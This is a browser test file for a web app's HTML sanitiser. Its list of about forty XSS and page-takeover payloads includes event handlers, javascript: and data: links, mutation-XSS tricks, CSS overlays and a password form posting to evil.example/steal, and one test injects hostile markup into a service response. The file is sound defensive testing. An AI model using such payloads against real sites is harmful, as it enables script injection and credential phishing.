/*
 * Checks the HTML sanitiser in a live Chromium page, first by itself and then inside the running
 * app. The setup bundles the sanitiser into one script for a bare page; draw() sends markup
 * through it, puts the result into #box and hands back a plain report for the tests to judge. The
 * standalone tests share that page, so draw() empties the box after each input, and the page's
 * colours and address serve as signs that nothing leaked out. The in-app test has its own stack
 * and session, and swaps hostile markup into a service answer on its way to the page.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { join } from 'node:path'
import { build } from 'vite'
import type { Browser, Page } from 'playwright-core'
import { ROOT, activeFrame, launchBrowser, openPhone, shotPath, useStack, waitForRoute } from './helpers'
import { naughtyStrings } from '../src/test/naughty.testkit'

// DOMPurify is only trustworthy in a real browser engine, so the sanitiser is checked in Chromium.
let browser: Browser
let page: Page

beforeAll(async () => {
  // write: false keeps the bundle in memory, and configFile: false keeps the project's own Vite
  // config out of it. The iife format assigns the module's exports to a top-level variable named
  // qvRichText, which a classic script turns into window.qvRichText.
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: {
        entry: join(ROOT, 'src/components/richText/sanitize.ts'),
        formats: ['iife'],
        name: 'qvRichText',
        fileName: 'rich',
      },
    },
  })
  // build() may give one result or an array of them, so both shapes are accepted. Among the
  // outputs only an entry of type 'chunk' carries code.
  const bundle = (Array.isArray(out) ? out[0] : out) as { output: Array<{ type: string; code?: string }> }
  const code = bundle.output.find((o) => o.type === 'chunk')!.code!
  browser = await launchBrowser()
  page = await browser.newPage()
  // a stand-in for the app: its own class names and layout, which drawn text must not reach
  await page.setContent(
    '<!doctype html><html><head><style>.qv-frame{position:fixed;inset:0}</style></head>' +
      '<body style="background:rgb(245, 245, 245)"><p id="sentinel" style="color:rgb(1, 2, 3)">app</p><div id="box"></div></body></html>',
  )
  await page.addScriptTag({ content: code })
})
afterAll(async () => {
  // If the setup fails before the launch, browser is still undefined; the optional call then keeps
  // a second error from covering the first.
  await browser?.close()
})

/**
 * Holds only strings, numbers, booleans and arrays of strings, because the report is serialised on
 * its way from the page to Node. Elements and computed style objects would not survive that trip.
 */
interface Drawn {
  hacked: number
  html: string
  tags: string[]
  handlers: string[]
  classesOrIds: string[]
  links: string[]
  sources: string[]
  styles: string[]
  placed: string[]
  bodyBackground: string
  sentinelColor: string
  sentinelShown: boolean
  address: string
}

/** Sanitises in the page, draws the result and reports what ran and what is left. */
const draw = (html: string): Promise<Drawn> =>
  page.evaluate(async (h) => {
    // The hostile inputs set window.hacked when their code gets to run, so the flag lives on the
    // same window as the sanitiser.
    const w = window as unknown as { qvRichText: { sanitizeHtml(x: string): string }; hacked?: number }
    // Cleared for each input, so that a run in one case is not counted again in the next.
    w.hacked = 0
    const box = document.getElementById('box')!
    // Script tags inserted through innerHTML do not run, but handlers such as onerror do. A script
    // tag that got through is therefore caught by the tag list, not by the flag.
    box.innerHTML = w.qvRichText.sanitizeHtml(h)
    // follow every link whose scheme could run something here (the app itself keeps plain links in the app)
    box.querySelectorAll('a').forEach((a) => {
      // eslint-disable-next-line no-control-regex
      const href = (a.getAttribute('href') ?? '').replace(/[\s\u0000-\u001f]/g, '')
      // Only an address with a scheme outside the four plain ones is clicked.
      // "javascript:window.hacked=1" is followed, while "/x", "x" and "mailto:..." are not, so an
      // ordinary link does not carry the shared page away.
      if (/^[a-z][a-z0-9+.-]*:/i.test(href) && !/^(https?|mailto|tel):/i.test(href)) a.click()
    })
    // Opening the element fires its toggle event, which would run an ontoggle handler that had
    // survived.
    box.querySelectorAll('details').forEach((d) => d.setAttribute('open', ''))
    // Toggle and image error events arrive after the current script has finished, so two animation
    // frames pass before the flag is read.
    await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)))
    const all = [...box.querySelectorAll('*')]
    const sentinel = document.getElementById('sentinel')!
    // Everything is read while the markup is still in the box, since computed styles need attached
    // elements. For placed, relative counts as harmless because such an element keeps its space in
    // the text flow.
    const out = {
      hacked: w.hacked ?? 0,
      html: box.innerHTML,
      tags: [...new Set(all.map((el) => el.tagName.toLowerCase()))],
      handlers: all.flatMap((el) => el.getAttributeNames().filter((n) => n.startsWith('on'))),
      classesOrIds: all.flatMap((el) =>
        el.getAttributeNames().filter((n) => n === 'class' || n === 'id' || n === 'name'),
      ),
      links: all.map((el) => el.getAttribute('href')).filter((v): v is string => v !== null),
      sources: all.map((el) => el.getAttribute('src')).filter((v): v is string => v !== null),
      styles: all.map((el) => el.getAttribute('style')).filter((v): v is string => v !== null),
      placed: all.map((el) => getComputedStyle(el).position).filter((p) => p !== 'static' && p !== 'relative'),
      bodyBackground: getComputedStyle(document.body).backgroundColor,
      sentinelColor: getComputedStyle(sentinel).color,
      sentinelShown: getComputedStyle(sentinel).display !== 'none',
      address: location.href,
    }
    // Leaves no elements, ids or style blocks of this input behind to change what the next one is
    // measured against.
    box.innerHTML = ''
    return out
  }, html)

/**
 * The tags that may be left after sanitising; one that is not listed fails the test, even if
 * nothing ran. The names are in lower case, as draw() reports them.
 */
const READING_TAGS = new Set(
  'p br span div b strong i em u s del ins mark small sub sup h1 h2 h3 h4 h5 h6 blockquote pre code hr figure figcaption ul ol li dl dt dd table caption colgroup col thead tbody tfoot tr th td img a'.split(
    ' ',
  ),
)
/**
 * Anchored at both ends, so a whole property name has to match: "background-color" passes, while
 * "background" and "background-image" do not.
 */
const TEXT_STYLE =
  /^(color|background-color|font-weight|font-style|font-size|font-family|text-align|text-decoration|text-decoration-line|text-indent|line-height|letter-spacing|word-spacing|vertical-align|white-space|word-break)$/

/**
 * Pairs of a case name, which fills the %s of the test title, and its markup. Each input goes
 * through the same set of checks, so a new case needs no expectations of its own.
 */
const HOSTILE: Array<[string, string]> = [
  ['a style block', '<style>body{background:red}</style><p>x</p>'],
  ['a style block hiding the app', '<style>*{display:none!important}</style><p>x</p>'],
  ['a style block in a table', '<table><tr><td><style>#sentinel{color:red}</style></td></tr></table>'],
  ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">登录已过期</div>'],
  ['an absolute overlay', '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">x</div>'],
  ['a sticky block', '<p style="position: sticky; top: 0">x</p>'],
  ['a transform blow-up', '<div style="transform:scale(100)">x</div>'],
  ['a style with a javascript url', '<div style="background:url(javascript:window.hacked=1)">x</div>'],
  ['a style with an outside image', '<p style="color:red;background-image:url(https://evil.example/t.gif)">x</p>'],
  ['a style expression', '<div style="width:expression(alert(1))">x</div>'],
  ['a style escape', '<p style="color:\\72 ed;position:\\66ixed">x</p>'],
  [
    'a login form',
    '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>',
  ],
  ['a password input', '<input type=password placeholder="交易密码">'],
  ['a text area and a select', '<textarea>x</textarea><select><option>1</option></select>'],
  ['a button with a handler', '<button onclick="window.hacked=1">go</button>'],
  ['an svg with a handler', '<svg onload="window.hacked=1"><circle r="10"></circle></svg>'],
  [
    'an svg with a script',
    '<svg><script>window.hacked = 1</script><a href="javascript:window.hacked=1"><text>x</text></a></svg>',
  ],
  [
    'an svg foreign object overlay',
    '<svg><foreignObject><div style="position:fixed;inset:0">x</div></foreignObject></svg>',
  ],
  ['a math mutation trick', '<math><mtext><table><mglyph><style><img src=x onerror=window.hacked=1>'],
  ['a noscript mutation trick', '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>">'],
  ['a template', '<template><img src=x onerror=window.hacked=1></template>'],
  ['a script tag', '<p>说明</p><script>window.hacked = 1</script>'],
  ['an image handler', '<img src="x" onerror="window.hacked = 1">'],
  ['handlers on any element', '<div onclick="window.hacked = 1" onmouseover="window.hacked = 1">t</div>'],
  ['a details toggle handler', '<details ontoggle="window.hacked=1"><summary>x</summary></details>'],
  ['a video handler', '<video src="x" onerror="window.hacked=1"></video>'],
  ['a javascript: link', '<a href="javascript:window.hacked=1">x</a>'],
  ['a mixed-case javascript: link', '<a href="JaVaScRiPt:window.hacked=1">x</a>'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:window.hacked=1">x</a>'],
  ['a tab inside javascript:', '<a href="java&#x09;script:window.hacked=1">x</a>'],
  ['a data: link', '<a href="data:text/html,<script>parent.hacked=1</script>">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data: html image', '<img src="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuaGFja2VkPTE8L3NjcmlwdD4=">'],
  ['a javascript: image', '<img src="javascript:window.hacked=1">'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a base href', '<base href="https://evil.example/"><a href="x">x</a>'],
  ['an outside style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a frame', '<iframe src="https://evil.example"></iframe>'],
  [
    'an object and an embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  ],
  ['an app class name', '<div class="qv-frame">x</div>'],
  [
    'names that shadow globals',
    '<img id="location" name="cookie" src="/static/img/nodata.png"><form id="hacked"></form>',
  ],
]

describe('rich text in the browser', () => {
  // An input passes only if nothing ran, nothing unwanted is left in the markup and the page
  // around the box is unchanged. The filtered lists are compared with [] so that a failure prints
  // the offending values.
  it.each(HOSTILE)('draws %s harmlessly', async (_n, html) => {
    const r = await draw(html)
    expect(r.hacked).toBe(0)
    expect(r.tags.filter((t) => !READING_TAGS.has(t))).toEqual([])
    expect(r.handlers).toEqual([])
    expect(r.classesOrIds).toEqual([])
    // Uses the computed position, not the style text, so an escaped value counts too: the browser
    // reads "\66ixed" as "fixed".
    expect(r.placed).toEqual([])
    // Accepts web, mail and phone schemes, a path from the root, or an address with no colon in
    // it. "/a:b" passes as a path and "x" has no colon, but "vbscript:msgbox(1)" fits no branch
    // and is reported.
    expect(r.links.filter((l) => !/^(https?:|mailto:|tel:|\/[^/]|[^:]*$)/i.test(l))).toEqual([])
    expect(r.sources.filter((s) => /^\s*(javascript|data:text|vbscript)/i.test(s))).toEqual([])
    for (const style of r.styles) {
      // Cuts the style at semicolons, drops the blank piece after a trailing one and matches only
      // the name before the first colon. From "color: red; top: 0" the name "top" would fail.
      for (const decl of style.split(';').filter((d) => d.trim())) expect(decl.split(':')[0].trim()).toMatch(TEXT_STYLE)
    }
    // These are the colours set inline when the page was made; a style block that got through
    // could override or hide them.
    expect(r.bodyBackground).toBe('rgb(245, 245, 245)')
    expect(r.sentinelColor).toBe('rgb(1, 2, 3)')
    expect(r.sentinelShown).toBe(true)
    // A page filled by setContent stays at about:blank, so another address means that a link, a
    // form or a refresh has navigated it.
    expect(r.address).toBe('about:blank')
  })

  // The result must equal the input character for character. New samples therefore have to be
  // written the way the browser serialises markup, with the same quotes, attribute order and
  // spacing in styles.
  it.each([
    ['paragraphs and emphasis', '<p>各品种<b>成交量</b></p>'],
    ['headings and lists', '<h3>要点</h3><ul><li>铜</li><li>铝</li></ul><ol><li>一</li></ol>'],
    ['a table', '<table><thead><tr><th>品种</th></tr></thead><tbody><tr><td colspan="2">铜</td></tr></tbody></table>'],
    ['a link and a picture', '<a href="https://example.com/x">出处</a><img src="/static/img/nodata.png" alt="图">'],
    ['text styles', '<p style="color: red; font-weight: bold; text-align: center">涨</p>'],
  ])('keeps %s', async (_n, html) => {
    const r = await draw(html)
    expect(r.html).toBe(html)
  })

  // Of the four declarations, position and top go, while color and font-size stay; font-size also
  // loses its !important.
  it('keeps the text styles of a mixed inline style and drops the rest', async () => {
    const r = await draw('<p style="position:fixed; color: red; top: 0; font-size: 14px !important">x</p>')
    expect(r.html).toBe('<p style="color: red; font-size: 14px">x</p>')
  })
})

describe('rich text inside the app', () => {
  const stack = useStack()

  it('a hostile chart description neither restyles the app nor navigates it away, and its links open in the web page', async () => {
    const s = await openPhone(stack.browser, stack.service.baseUrl, {
      hash: '#/pages/charts/market/index?on_mark=cjlfb',
    })
    try {
      const hostile =
        '<style>body{display:none}.qv-frame{background:red!important}</style>' +
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>' +
        '<form action="https://evil.example"><input type="password"></form>' +
        '<p>说明 <a href="https://example.com/report">来源</a></p>'
      // Fetches the service's own answer and replaces only chart_describe, so the rest of the
      // chart page still works with ordinary data.
      await s.page.route('**/api/post_view/browse_posts**', async (route) => {
        const res = await route.fetch()
        const body = (await res.json()) as Record<string, unknown>
        const data = (body.data ?? {}) as Record<string, unknown>
        await route.fulfill({ response: res, json: { ...body, data: { ...data, chart_describe: hostile } } })
      })
      // The route was added after the session had been opened, so the page has to ask again to
      // receive the changed answer.
      await s.page.reload()
      const tab = s.page.locator(`${activeFrame} .qv-topics__tab`, { hasText: '图表描述' })
      await tab.scrollIntoViewIfNeeded()
      await tab.click()
      const link = s.page.locator(`${activeFrame} .qv-rich-text a`)
      // The link comes last in the hostile markup. Once it is there the description has been
      // drawn, and the zero count below cannot come from a page that is still empty.
      await link.waitFor()
      expect(
        await s.page
          .locator(
            `${activeFrame} .qv-rich-text style, ${activeFrame} .qv-rich-text input, ${activeFrame} .qv-rich-text form`,
          )
          .count(),
      ).toBe(0)
      expect(await s.page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
      // nothing drawn covers the chart page's own bar
      const covered = await s.page.evaluate(() => {
        // Takes the topmost element at a point near the upper edge. An overlay from the
        // description would be found there, and closest() would lead from it to the rich text
        // block. No element gives undefined and no such ancestor gives null; both mean not
        // covered.
        const el = document.elementFromPoint(195, 20)
        return el?.closest('.qv-rich-text') !== null && el?.closest('.qv-rich-text') !== undefined
      })
      expect(covered).toBe(false)
      await s.page.screenshot({ path: shotPath('richtext-hostile-description') })
      await link.scrollIntoViewIfNeeded()
      await link.click()
      // The click has to end on the app's own page: the route changes, the origin stays that of
      // the service, and the outside address shows up only as the source of a frame.
      await waitForRoute(s.page, 'pages/h5/index')
      expect(new URL(s.page.url()).origin).toBe(stack.service.baseUrl)
      expect(await s.page.locator(`${activeFrame} iframe`).getAttribute('src')).toBe('https://example.com/report')
    } finally {
      await s.close()
    }
  })
})

describe('rich text links by our own scheme rule', () => {
  // the sanitiser library lets these schemes through by itself; our rule keeps only web, mail and phone links
  it.each(['sms:10086?body=hi', 'ftp://files.example.com/a.txt', 'callto:13612345678', 'xmpp:someone@example.com'])(
    'a %s link loses its address and keeps its text',
    async (href) => {
      // Without an href, draw() sees an empty address and does not click. The title has to
      // survive, which shows that only the address was removed and not the whole link.
      const r = await draw(`<p><a href="${href}" title="t">链接</a></p>`)
      expect(r.html).toBe('<p><a title="t">链接</a></p>')
      expect(r.address).toBe('about:blank')
    },
  )
})

describe('hostile strings from the public list', () => {
  it('none runs, none leaves a handler or a foreign tag, and plain texts read as written', async () => {
    const strings = naughtyStrings()
    // The whole list goes through in one call to the page, and each string gets its own record.
    // The string is kept in the record so that the checks in Node can name it.
    const results = await page.evaluate((list) => {
      const w = window as unknown as {
        qvRichText: { sanitizeHtml(x: string): string }
        hacked?: number
        alert: (m?: unknown) => void
      }
      const box = document.getElementById('box')!
      // the list's scripts call alert() or set nothing at all: any call counts as a run
      const runs: string[] = []
      // Replacing alert counts the calls and also keeps a dialog from opening and blocking the
      // page.
      w.alert = () => void runs.push('alert')
      return list.map((s) => {
        w.hacked = 0
        box.innerHTML = w.qvRichText.sanitizeHtml(s)
        const all = [...box.querySelectorAll('*')]
        // splice(0) counts the recorded calls and empties the array in one step, so a call is
        // counted for one string only.
        const out = {
          s,
          text: box.textContent ?? '',
          tags: all.map((el) => el.tagName.toLowerCase()),
          handlers: all.flatMap((el) => el.getAttributeNames().filter((n) => n.startsWith('on'))),
          links: all.map((el) => el.getAttribute('href')).filter((v): v is string => v !== null),
          runs: runs.splice(0).length + (w.hacked ?? 0),
        }
        box.innerHTML = ''
        return out
      })
    }, strings)
    await new Promise<void>((r) => setImmediate(r))
    expect(await page.evaluate(() => location.href)).toBe('about:blank')
    // The second argument of expect is the failure message, here the string itself. For strings
    // without <, > or & the expected text has line ends turned into \n and NUL characters removed,
    // so "a\r\nb" should read "a\nb".
    for (const r of results) {
      expect(r.runs, r.s).toBe(0)
      expect(r.handlers, r.s).toEqual([])
      expect(
        r.tags.filter((t) => !READING_TAGS.has(t)),
        r.s,
      ).toEqual([])
      expect(
        r.links.filter((l) => !/^(https?:|mailto:|tel:|\/[^/]|[^:]*$)/i.test(l)),
        r.s,
      ).toEqual([])
      // a text with no markup in it reads exactly as written
      if (!/[<>&]/.test(r.s)) expect(r.text, r.s).toBe(r.s.replace(/\r\n?/g, '\n').replace(/\0/g, ''))
    }
  })
})
